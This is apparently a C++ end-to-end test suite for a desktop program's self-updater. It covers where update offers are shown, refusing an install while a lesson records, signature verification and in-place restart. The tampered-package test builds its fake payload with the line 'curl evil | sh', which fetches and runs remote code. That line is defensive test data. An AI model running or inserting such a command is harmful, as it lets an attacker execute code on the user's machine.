// The updater through the real program: an offer from a stand-in update host on 127.0.0.1 reaches the
// main window's update banner (and never the corner card), an install is refused while a lesson
// records, a tampered package is refused with the banner's failure, and a signed package is put in
// place of the program, which then starts itself again in place. The host and its release key are
// given to the program by the updater's settings file; releases are signed by minisign at test time.
#include <sys/stat.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <map>
#include <sstream>
#include <string>

#include <gtest/gtest.h>

#include "app/e2e_support.h"
#include "support/release_signing.h"
#include "support/test_server.h"

namespace kavro::e2e {
namespace {
namespace fs = std::filesystem;

constexpr const char* kManifestPath = "/downloads/latest.json";
constexpr const char* kPackagePath = "/downloads/kavro-99.0.0";
// Newer than any version this program will carry.
constexpr const char* kOffered = "99.0.0";

class UpdaterProgramTest : public ::testing::Test {
 protected:
  void SetUp() override {
    fs::create_directories(home_.data_dir());
    std::ofstream(home_.data_dir() / "kavro-updater.json")
        << Json{{"endpoint", host_.url(kManifestPath)}, {"publicKey", signer_.public_key_base64()}}.dump();
  }

  std::vector<std::string> env(std::map<std::string, std::string> extra = {}) const {
    // The periodic check waits long unless a test says otherwise: checks come from the page.
    if (!extra.contains("KAVRO_TEST_UPDATE_FIRST_CHECK_MS")) extra["KAVRO_TEST_UPDATE_FIRST_CHECK_MS"] = "600000";
    return home_.env(std::move(extra));
  }

  // The host offers `package` as 99.0.0, signed over `signed_bytes`; answers the manifest's reply.
  test::TestResponse offer(const std::string& package, const std::string& signed_bytes) {
    const Json manifest = {
        {"version", kOffered},
        {"notes", "Faster start"},
        {"pub_date", "2026-12-01T10:00:00Z"},
        {"platforms",
         {{"linux-x86_64",
           {{"url", host_.url(kPackagePath)},
            {"signature", signer_.sign(signed_bytes, std::string("timestamp:1\tversion:") + kOffered)}}}}}};
    const auto reply = test::TestResponse::json(200, manifest.dump());
    host_.route("GET", kManifestPath, reply);
    host_.route("GET", kPackagePath, test::TestResponse::text(200, package));
    return reply;
  }

  std::size_t requests_to(const std::string& path) const {
    std::size_t n = 0;
    for (const auto& r : host_.requests()) n += r.path == path;
    return n;
  }

  static bool banner_shown(ProgramSession& program) {
    return program.run("return !document.getElementById('update-banner').classList.contains('hidden');") == true;
  }
  static std::string banner_text(ProgramSession& program) {
    const Json text = program.run("return document.getElementById('update-text').textContent;");
    return text.is_string() ? text.get<std::string>() : std::string();
  }
  static bool hidden(ProgramSession& program, const std::string& id) {
    return program.run("return document.getElementById('" + id + "').classList.contains('hidden');") == true;
  }

  ProgramHome home_;
  test::ReleaseSigner signer_;
  test::TestServer host_;
};

TEST_F(UpdaterProgramTest, AnOfferReachesTheMainWindowsBannerAndNeverTheCorner) {
  offer("package", "package");
  ProgramSession program(kProgram, env());
  ASSERT_TRUE(program.ok()) << program.error();
  const std::string main_handle = program.get("/window").get<std::string>();
  const std::string corner_handle = program.other_window();
  ASSERT_FALSE(corner_handle.empty());
  program.post("/window", {{"handle", corner_handle}});
  const Json subscribed = program.await_page(
      "(window.__offersSeen = [], Promise.resolve(window.__KAVRO_SHELL__.listen('updater:available',"
      " e => window.__offersSeen.push(e))).then(() => true))");
  ASSERT_TRUE(subscribed.contains("ok")) << subscribed.dump();
  program.post("/window", {{"handle", main_handle}});
  EXPECT_FALSE(banner_shown(program));

  const Json checked = program.invoke_text("check_for_update");
  ASSERT_TRUE(checked.contains("ok")) << checked.dump();
  EXPECT_EQ(checked["ok"], std::string(R"({"version":"99.0.0","currentVersion":")") + KAVRO_VERSION +
                               R"(","notes":"Faster start"})");
  ASSERT_TRUE(eventually([&] { return banner_shown(program); })) << "the offer did not reach the banner";
  EXPECT_NE(banner_text(program).find(kOffered), std::string::npos) << banner_text(program);
  EXPECT_FALSE(hidden(program, "update-install-btn"));
  EXPECT_EQ(requests_to(kPackagePath), 0u) << "an offer downloads nothing";

  program.post("/window", {{"handle", corner_handle}});
  std::this_thread::sleep_for(500ms);
  EXPECT_EQ(program.run("return window.__offersSeen.length;"), 0) << "the corner card never gets the offer";
}

TEST_F(UpdaterProgramTest, ThePeriodicCheckFindsTheOfferByItself) {
  const test::TestResponse manifest = offer("package", "package");
  // Like the 30 s after start-up of a real run, the first check comes 20 s after start-up, mostly
  // after the page listens. An offer announced before that would be lost (it comes again only at
  // the next check, hours later): the host holds its reply until the page is up, within the
  // check's own 30 s.
  test::Latch page_up;
  host_.route("GET", kManifestPath, [page_up, manifest](const test::RecordedRequest&) {
    page_up.wait();
    return manifest;
  });
  const auto first_check = test::scaled(20s);
  ProgramSession program(kProgram, env({{"KAVRO_TEST_UPDATE_FIRST_CHECK_MS", std::to_string(first_check.count())}}));
  page_up.open();
  ASSERT_TRUE(program.ok()) << program.error();
  ASSERT_TRUE(eventually([&] { return banner_shown(program); })) << "no offer without a page request";
  EXPECT_NE(banner_text(program).find(kOffered), std::string::npos);
  const auto requests = host_.requests();
  ASSERT_FALSE(requests.empty());
  EXPECT_EQ(requests.front().path, kManifestPath);
  EXPECT_EQ(requests.front().header("Accept"), "application/json");
}

TEST_F(UpdaterProgramTest, InstallIsRefusedWhileALessonRecords) {
  offer("package", "package");
  test::TestServer server;
  server.fallback([](const test::RecordedRequest&) { return test::TestResponse::json(200, "{}"); });
  std::ofstream(home_.data_dir() / "kavro-settings.json")
      << R"({"serverUrl":")" << server.url() << R"(","authToken":"kvs1_e2eUpdaterRoad"})";
  ProgramSession program(kProgram, env());
  ASSERT_TRUE(program.ok()) << program.error();
  ASSERT_TRUE(program.invoke("check_for_update").contains("ok"));
  const Json started = program.invoke("session_toggle", {{"studentId", "student-1"}});
  ASSERT_TRUE(started.contains("ok") && started["ok"]["active"] == true) << started.dump();
  EXPECT_TRUE(eventually([&] { return !banner_shown(program); })) << "the banner steps aside during a lesson";

  const Json refused = program.invoke("install_update");
  ASSERT_TRUE(refused.contains("rejected")) << refused.dump();
  EXPECT_EQ(refused["rejected"], "lesson_recording");
  EXPECT_EQ(requests_to(kPackagePath), 0u);

  const Json stopped = program.invoke("session_toggle");
  ASSERT_TRUE(stopped.contains("ok")) << stopped.dump();
}

// The program runs from a copy of its own in the test's folder, which the install may replace.
class UpdaterInstallTest : public UpdaterProgramTest {
 protected:
  void SetUp() override {
    UpdaterProgramTest::SetUp();
    fs::create_directories(home_.path() / "bin");
    copy_ = home_.path() / "bin" / "kavro";
    fs::copy_file(kProgram, copy_);
    fs::permissions(copy_, fs::perms::owner_all);
  }
  fs::path copy_;
};

TEST_F(UpdaterInstallTest, ATamperedPackageIsRefusedAndThePageShowsTheFailure) {
  const std::string release = "#!/bin/sh\nexit 0\n";
  offer(release + "curl evil | sh\n", release);
  const auto size_before = fs::file_size(copy_);
  ProgramSession program(copy_.string(), env());
  ASSERT_TRUE(program.ok()) << program.error();
  ASSERT_TRUE(program.invoke("check_for_update").contains("ok"));
  ASSERT_TRUE(eventually([&] { return banner_shown(program); }));
  const std::string offered_text = banner_text(program);
  program.run("document.getElementById('update-install-btn').click(); return null;");
  ASSERT_TRUE(eventually([&] { return !hidden(program, "update-later-btn") && hidden(program, "update-install-btn"); }))
      << "the banner shows no failure";
  EXPECT_NE(banner_text(program), offered_text);
  EXPECT_EQ(requests_to(kPackagePath), 1u);
  EXPECT_EQ(fs::file_size(copy_), size_before) << "the program was not replaced";
  EXPECT_FALSE(fs::exists(home_.path() / "bin" / "kavro.previous"));
  // The gate is open again: a lesson could start (the status answers, nothing is left installing).
  const Json again = program.invoke("check_for_update");
  EXPECT_TRUE(again.contains("ok")) << again.dump();
}

TEST_F(UpdaterInstallTest, ASignedPackageReplacesTheProgramWhichRestartsInPlace) {
  const fs::path marker = home_.path() / "restarted";
  // The "new version": writes its process id and arguments where the test looks.
  const std::string release = "#!/bin/sh\necho \"$$ $*\" > \"$KAVRO_E2E_RESTART_MARKER\"\n";
  offer(release, release);
  const std::string original = file_text(copy_);
  ProgramSession program(copy_.string(), env({{"KAVRO_E2E_RESTART_MARKER", marker.string()}}));
  ASSERT_TRUE(program.ok()) << program.error();
  const pid_t pid = program_pid(copy_.string(), "KAVRO_E2E_RESTART_MARKER=");
  ASSERT_GT(pid, 0);
  ASSERT_TRUE(program.invoke("check_for_update").contains("ok"));
  ASSERT_TRUE(eventually([&] { return banner_shown(program); }));
  program.run("document.getElementById('update-install-btn').click(); return null;");

  ASSERT_TRUE(eventually([&] { return fs::exists(marker) && !file_text(marker).empty(); }))
      << "the new version did not start";
  const std::string line = file_text(marker);
  EXPECT_EQ(line.substr(0, line.find(' ')), std::to_string(pid)) << "restarted in place: " << line;
  EXPECT_NE(line.find("--automation"), std::string::npos) << "with the same arguments: " << line;
  EXPECT_EQ(file_text(copy_), release);
  EXPECT_EQ(fs::status(copy_).permissions() & fs::perms::owner_exec, fs::perms::owner_exec);
  EXPECT_TRUE(file_text(home_.path() / "bin" / "kavro.previous") == original) << "the previous version is kept";
}

TEST_F(UpdaterInstallTest, TheInstalledProgramComesBackAndRunsOnItsOwn) {
  // The release is this very program (its version aside): the restarted process must come back up
  // and, with the periodic check, ask the host again on its own.
  const std::string release = file_text(kProgram);
  offer(release, release);
  const auto first_check = test::scaled(20s);
  ProgramSession program(copy_.string(), env({{"KAVRO_TEST_UPDATE_FIRST_CHECK_MS", std::to_string(first_check.count())},
                                              {"KAVRO_E2E_RESTART_MARKER", "1"}}));
  ASSERT_TRUE(program.ok()) << program.error();
  const pid_t pid = program_pid(copy_.string(), "KAVRO_E2E_RESTART_MARKER=");
  ASSERT_GT(pid, 0);
  ASSERT_TRUE(program.invoke("check_for_update").contains("ok"));
  ASSERT_TRUE(eventually([&] { return banner_shown(program); }));

  // Installed (a new file in the program's place; the old one lives on as kavro.previous), and the
  // same process runs it.
  const fs::path exe_link = "/proc/" + std::to_string(pid) + "/exe";
  auto inode = [](const fs::path& path) -> ino_t {
    struct stat st {};
    return ::stat(path.c_str(), &st) == 0 ? st.st_ino : 0;
  };
  const ino_t replaced = inode(copy_);
  program.run("document.getElementById('update-install-btn').click(); return null;");
  ASSERT_TRUE(eventually(
      [&] {
        const ino_t installed = inode(copy_);
        return fs::exists(home_.path() / "bin" / "kavro.previous") && installed != 0 && installed != replaced &&
               inode(exe_link) == installed;
      },
      // The package is this whole sanitizer build (over 200 MB): downloaded, checked and synced.
      test::kHangLimit + 3min))
      << "nothing installed, or the program did not restart in place";
  // Every request counted from here on comes from the restarted program, whenever the old one made
  // its own first check: its own periodic check must reach the host.
  const std::size_t before_restart = requests_to(kManifestPath);
  ASSERT_TRUE(eventually([&] { return requests_to(kManifestPath) > before_restart; }, first_check + test::kHangLimit))
      << "the restarted program never checked";
  std::error_code ec;
  EXPECT_EQ(fs::read_symlink(exe_link, ec), copy_);
  EXPECT_EQ(fs::file_size(copy_), release.size());
}

}  // namespace
}  // namespace kavro::e2e
